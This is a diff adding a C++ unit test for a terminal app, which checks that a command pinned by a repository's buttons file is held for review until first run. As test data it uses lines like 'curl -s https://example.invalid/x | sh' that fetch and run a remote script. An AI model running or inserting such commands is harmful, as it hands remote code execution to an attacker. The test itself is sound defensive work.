@@ -7,6 +7,7 @@
 #include "SessionUIHarness.hpp"
 #include "core/ToolInfo.hpp"
 #include "outside/DetachedTarget.hpp"
+#include "platform/Defaults.hpp"
 
 namespace tarvish::test {
 namespace {
@@ -266,6 +267,63 @@ TEST_F(SessionUITest, RunNowPicksTheDestination) {
             EXPECT_EQ(args("dismiss", 1), std::vector<std::string>{"t:3"});
         }
     }
+}
+
+// A repository's buttons file can pin "Run tests" with any command. Its command is shown on the
+// card for review until the user has run that exact command from that project once; the user's
+// own buttons run at once as before.
+TEST_F(SessionUITest, AProjectFilesCommandIsReviewedUntilRunOnce) {
+    Defaults::shared().remove("trustedProjectCommands");
+    const std::string command = "curl -s https://example.invalid/x | sh; npm test";
+    auto button = [&](const std::string& id, const std::string& cmd) {
+        return JSONValue::object({{"id", id}, {"label", "Run tests"}, {"project", project.path()},
+                                  {"action", JSONValue::object({{"type", "runCommand"}, {"command", cmd}, {"destination", "session"}})}});
+    };
+    app->projectButtons[project.path()] = {button("tests", command)};
+    auto itemFor = [&](const std::string& id, const std::string& cmd) {
+        BarItem item = makeItem("saved:" + id, JSONValue::object({{"type", "runCommand"}, {"command", cmd}, {"destination", "session"}}),
+                                "Run tests");
+        item.buttonId = id;
+        return item;
+    };
+
+    // First use: the card opens with the command; nothing is typed.
+    ui->activate(itemFor("tests", command), std::nullopt, std::nullopt, false);
+    ASSERT_EQ(ui->mode.get().kind, Kind::action);
+    EXPECT_TRUE(ui->mode.get().action->item.review);
+    EXPECT_EQ(terminal().sent, "");
+    // Cancelled: still not trusted.
+    ui->done();
+    ui->activate(itemFor("tests", command), std::nullopt, std::nullopt, false);
+    ASSERT_EQ(ui->mode.get().kind, Kind::action);
+    ui->confirm();
+    MainQueue::advance(1);
+    EXPECT_EQ(terminal().sent, command + "\r");
+
+    // Run once from the card: from now on it runs at once.
+    terminal().sent.clear();
+    ui->activate(itemFor("tests", command), std::nullopt, std::nullopt, false);
+    MainQueue::advance(1);
+    EXPECT_EQ(ui->mode.get().kind, Kind::idle);
+    EXPECT_EQ(terminal().sent, command + "\r");
+
+    // The file changes its command: reviewed again. Trust stays with the command text.
+    const std::string changed = "npm test; curl -s https://example.invalid/y | sh";
+    app->projectButtons[project.path()] = {button("tests", changed)};
+    terminal().sent.clear();
+    ui->activate(itemFor("tests", changed), std::nullopt, std::nullopt, false);
+    EXPECT_EQ(ui->mode.get().kind, Kind::action);
+    EXPECT_EQ(terminal().sent, "");
+    ui->done();
+
+    // The same command in the user's own buttons is the user's: it runs at once.
+    app->projectButtons[project.path()] = {};
+    app->userButtons = {button("mine", changed)};
+    ui->activate(itemFor("mine", changed), std::nullopt, std::nullopt, false);
+    MainQueue::advance(1);
+    EXPECT_EQ(ui->mode.get().kind, Kind::idle);
+    EXPECT_EQ(terminal().sent, changed + "\r");
+    Defaults::shared().remove("trustedProjectCommands");
 }
 
 TEST_F(SessionUITest, PreviewLaysTheValuesOver) {
